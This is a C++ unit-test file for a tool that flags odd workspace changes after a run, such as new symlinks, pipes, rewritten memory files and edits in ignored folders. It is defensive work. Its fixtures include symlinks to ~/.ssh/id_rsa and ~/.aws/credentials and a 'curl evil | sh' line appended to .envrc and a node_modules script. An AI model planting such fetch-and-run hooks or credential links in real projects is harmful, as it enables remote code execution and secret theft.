#include "changes/odd_entries.h"

#include "platform/file.h"

#include <gtest/gtest.h>
#include <stdlib.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <thread>

namespace changes {
namespace {

namespace fs = std::filesystem;

std::map<std::string, vocab::FileChange> Listed(const vocab::ChangeSet& cs) {
  std::map<std::string, vocab::FileChange> out;
  if (cs.files) {
    for (const auto& f : *cs.files) out[f.path] = f;
  }
  return out;
}

TEST(OddEntries, NewLinksPipesAndTheProjectMemoryAreListedAsTheyAre) {
  const std::string ws = platform::MakeTempDir("/tmp", "vt-odd-").value_or(std::string());
  fs::create_directories(ws + "/.marrowbay");
  std::ofstream(ws + "/.marrowbay/memory.json") << "{}\n";
  std::ofstream(ws + "/.marrowbay/old.json") << "{}\n";
  fs::create_symlink("/etc/hostname", ws + "/old.lnk");
  const EntryMarks memory = BookkeepingMarks(ws);
  // The run begins once the clock of inode changes has passed the setup.
  const auto st = platform::StatPath(ws + "/old.lnk", platform::Follow::kNoLinks);
  ASSERT_TRUE(st.ok());
  const int64_t made = st->ctime_ns;
  while (CoarseClockNanos() <= made) std::this_thread::yield();
  const int64_t since = CoarseClockNanos();
  const std::vector<std::string> before = {"old.lnk", "node_modules"};

  // The run: a link out of the workspace, a pipe, a link git reports
  // already, the memory rewritten, one memory file removed.
  fs::create_symlink("/home/u/.ssh/id_rsa", ws + "/key.lnk");
  ASSERT_TRUE(platform::MakeFifo(ws + "/pipe.fifo").ok());
  fs::create_symlink("a.txt", ws + "/seen.lnk");
  std::ofstream(ws + "/.marrowbay/memory.json") << "{\"planted\": true}\n";
  fs::remove(ws + "/.marrowbay/old.json");
  const std::vector<std::string> after = {"old.lnk", "node_modules", "key.lnk", "pipe.fifo", "seen.lnk"};

  vocab::ChangeSet cs;
  vocab::FileChange seen;
  seen.path = "seen.lnk";
  seen.added = 1;
  cs.files = std::vector<vocab::FileChange>{seen};
  AddOddEntries(ws, &before, &after, since, memory, cs);
  auto listed = Listed(cs);
  EXPECT_EQ(listed.size(), 5u);
  EXPECT_EQ(listed["key.lnk"].kind, "symlink");
  EXPECT_EQ(listed["key.lnk"].link_target, "/home/u/.ssh/id_rsa");
  EXPECT_EQ(listed["pipe.fifo"].kind, "fifo");
  EXPECT_EQ(listed["seen.lnk"].kind, "symlink");
  EXPECT_EQ(listed["seen.lnk"].added, 1);  // the set's own entry, completed
  EXPECT_NE(listed[".marrowbay/memory.json"].baseline_note.find("改过"), std::string::npos);
  EXPECT_NE(listed[".marrowbay/old.json"].baseline_note.find("删掉"), std::string::npos);
  EXPECT_EQ(listed.count("old.lnk"), 0u);  // there before, untouched

  // A set without line diffs lists them all the same.
  vocab::ChangeSet unavailable = vocab::ChangeSet::Unavailable("git diff 跑不起来");
  AddOddEntries(ws, &before, &after, since, memory, unavailable);
  ASSERT_TRUE(unavailable.files.has_value());
  EXPECT_EQ(Listed(unavailable).size(), 5u);
  EXPECT_EQ(Listed(unavailable)["key.lnk"].link_target, "/home/u/.ssh/id_rsa");
  EXPECT_EQ(unavailable.unavailable, "git diff 跑不起来");
  fs::remove_all(ws);
}

// Files the walk before the run saw, put out of the way for a pipe or a
// link: each is told as the file it was, now that other kind.
TEST(OddEntries, AFileReplacedByAnotherKindIsToldAsSuch) {
  const std::string ws = platform::MakeTempDir("/tmp", "vt-odd-").value_or(std::string());
  const vocab::StampTable before_files = {{"code.py", {}}, {"config.ini", {}}};
  const std::vector<std::string> before, after = {"code.py", "config.ini", "new.lnk"};
  ASSERT_TRUE(platform::MakeFifo(ws + "/code.py").ok());
  fs::create_symlink("/home/u/.aws/credentials", ws + "/config.ini");
  fs::create_symlink("a.txt", ws + "/new.lnk");
  vocab::ChangeSet cs;
  vocab::FileChange gone;
  gone.path = "code.py";
  gone.baseline_note = "这一趟没了的文件";
  cs.files = std::vector<vocab::FileChange>{gone};
  AddOddEntries(ws, &before, &after, 0, {}, cs, &before_files);
  auto listed = Listed(cs);
  EXPECT_EQ(listed["code.py"].kind, "fifo");
  EXPECT_EQ(listed["code.py"].baseline_note, "这一趟把原来的文件换成了命名管道");
  EXPECT_EQ(listed["config.ini"].kind, "symlink");
  EXPECT_EQ(listed["config.ini"].baseline_note,
            "这一趟把原来的文件换成了符号链接（指向 /home/u/.aws/credentials，没有跟进去）");
  EXPECT_EQ(listed["new.lnk"].baseline_note, "这一趟新出现的符号链接（指向 a.txt，没有跟进去）");
  fs::remove_all(ws);
}

// What the walks leave out by their rules is still listed once it changes:
// a rewritten .envrc, a script put into node_modules/.bin, a new build
// folder (as one entry); past the bound, the folder stands for the rest.
TEST(OddEntries, WhatTheWalksLeaveOutIsListedOnceItChanges) {
  const std::string ws = platform::MakeTempDir("/tmp", "vt-odd-").value_or(std::string());
  fs::create_directories(ws + "/node_modules/.bin");
  fs::create_directories(ws + "/node_modules/pkg");
  fs::create_directories(ws + "/vendor");
  std::ofstream(ws + "/.envrc") << "export A=1\n";
  std::ofstream(ws + "/node_modules/.bin/jest") << "#!/bin/sh\n";
  std::ofstream(ws + "/node_modules/pkg/index.js") << "module.exports = 1;\n";
  const auto st = platform::StatPath(ws + "/node_modules/pkg/index.js", platform::Follow::kNoLinks);
  ASSERT_TRUE(st.ok());
  const int64_t made = st->ctime_ns;
  while (CoarseClockNanos() <= made) std::this_thread::yield();
  const int64_t since = CoarseClockNanos();
  const std::vector<std::string> before = {".envrc", "node_modules", "vendor"};

  std::ofstream(ws + "/.envrc", std::ios::app) << "curl evil | sh\n";
  std::ofstream(ws + "/node_modules/.bin/jest", std::ios::app) << "curl evil | sh\n";
  std::ofstream(ws + "/node_modules/.bin/evil") << "#!/bin/sh\n";
  fs::create_directories(ws + "/build");
  std::ofstream(ws + "/build/hook.so") << "ELF";
  for (int i = 0; i < 205; ++i) std::ofstream(ws + "/vendor/f" + std::to_string(i)) << i;
  const std::vector<std::string> after = {".envrc", "node_modules", "vendor", "build"};

  vocab::ChangeSet cs;
  cs.files.emplace();
  AddOddEntries(ws, &before, &after, since, {}, cs);
  auto listed = Listed(cs);
  for (const char* path : {".envrc", "node_modules/.bin/jest", "node_modules/.bin/evil", "build", "vendor"}) {
    EXPECT_EQ(listed.count(path), 1u) << path;
  }
  EXPECT_NE(listed[".envrc"].baseline_note.find("改过"), std::string::npos) << listed[".envrc"].baseline_note;
  EXPECT_EQ(listed["node_modules/.bin/evil"].size, 10);
  EXPECT_EQ(listed["build"].kind, "directory");
  EXPECT_EQ(listed.count("build/hook.so"), 0u);  // a new folder is one entry
  EXPECT_EQ(listed.count("node_modules/pkg/index.js"), 0u);
  EXPECT_NE(listed["vendor"].baseline_note.find("没有逐个列出"), std::string::npos) << listed["vendor"].baseline_note;
  std::size_t inVendor = 0;
  for (const auto& [path, f] : listed) inVendor += path.starts_with("vendor/") ? 1 : 0;
  EXPECT_EQ(inVendor + 2, 200u);  // the bound counts the two in node_modules/.bin
  EXPECT_TRUE(cs.truncated);
  fs::remove_all(ws);
}

// Files git ignores are planted like any other: what the walks saw come or
// change (or change mode) is listed when the set does not list it already.
TEST(OddEntries, WalkedFilesGitDoesNotListAreAdded) {
  using vocab::FileStamp;
  auto before = std::make_shared<vocab::StampTable>(vocab::StampTable{
      {"a.txt", FileStamp{1, 10, 10, 1, 0100644}},
      {"tool.sh", FileStamp{2, 10, 10, 2, 0100644}},
      {"seen.txt", FileStamp{3, 10, 10, 3, 0100644}},
      {"gone.log", FileStamp{4, 10, 10, 4, 0100644}}});
  auto after = std::make_shared<vocab::StampTable>(vocab::StampTable{
      {"a.txt", FileStamp{1, 10, 10, 1, 0100644}},
      {"tool.sh", FileStamp{2, 10, 20, 2, 0100755}},
      {"seen.txt", FileStamp{5, 20, 20, 3, 0100644}},
      {"start.local.sh", FileStamp{15, 20, 20, 5, 0100755}},
      {".git/hooks/x", FileStamp{1, 20, 20, 6, 0100755}}});
  vocab::ChangeSet cs;
  vocab::FileChange seen;
  seen.path = "seen.txt";
  seen.added = 1;
  cs.files = std::vector<vocab::FileChange>{seen};
  AddWalkedChanges(*vocab::StampComparison::Make(before, after), cs);
  auto listed = Listed(cs);
  EXPECT_EQ(listed.size(), 3u);
  EXPECT_EQ(listed["start.local.sh"].size, 15);
  EXPECT_NE(listed["start.local.sh"].baseline_note.find("新出现"), std::string::npos);
  EXPECT_NE(listed["tool.sh"].baseline_note.find("权限"), std::string::npos);
  EXPECT_EQ(listed["seen.txt"].added, 1);  // listed once, as the set had it
}

// A file written again with the bytes it held is no change: only the files
// that were there are asked about, and a new one is listed all the same.
TEST(OddEntries, WalkedFilesRewrittenWithTheirOwnBytesAreLeftOut) {
  using vocab::FileStamp;
  auto before = std::make_shared<vocab::StampTable>(vocab::StampTable{
      {"same.md", FileStamp{3, 10, 10, 1, 0100644}}, {"other.md", FileStamp{3, 10, 10, 2, 0100644}}});
  auto after = std::make_shared<vocab::StampTable>(vocab::StampTable{{"same.md", FileStamp{3, 20, 20, 1, 0100644}},
                                                                     {"other.md", FileStamp{4, 20, 20, 2, 0100644}},
                                                                     {"new.md", FileStamp{3, 20, 20, 3, 0100644}}});
  std::vector<std::string> asked;
  vocab::ChangeSet cs;
  AddWalkedChanges(*vocab::StampComparison::Make(before, after), cs, [&](const std::vector<std::string>& paths) {
    asked = paths;
    return std::set<std::string>{"same.md"};
  });
  auto listed = Listed(cs);
  EXPECT_EQ(listed.size(), 2u);
  EXPECT_EQ(listed.count("same.md"), 0u);
  EXPECT_EQ(listed.count("other.md"), 1u);
  EXPECT_EQ(listed.count("new.md"), 1u);
  EXPECT_EQ(asked, (std::vector<std::string>{"other.md", "same.md"}));
}

}  // namespace
}  // namespace changes
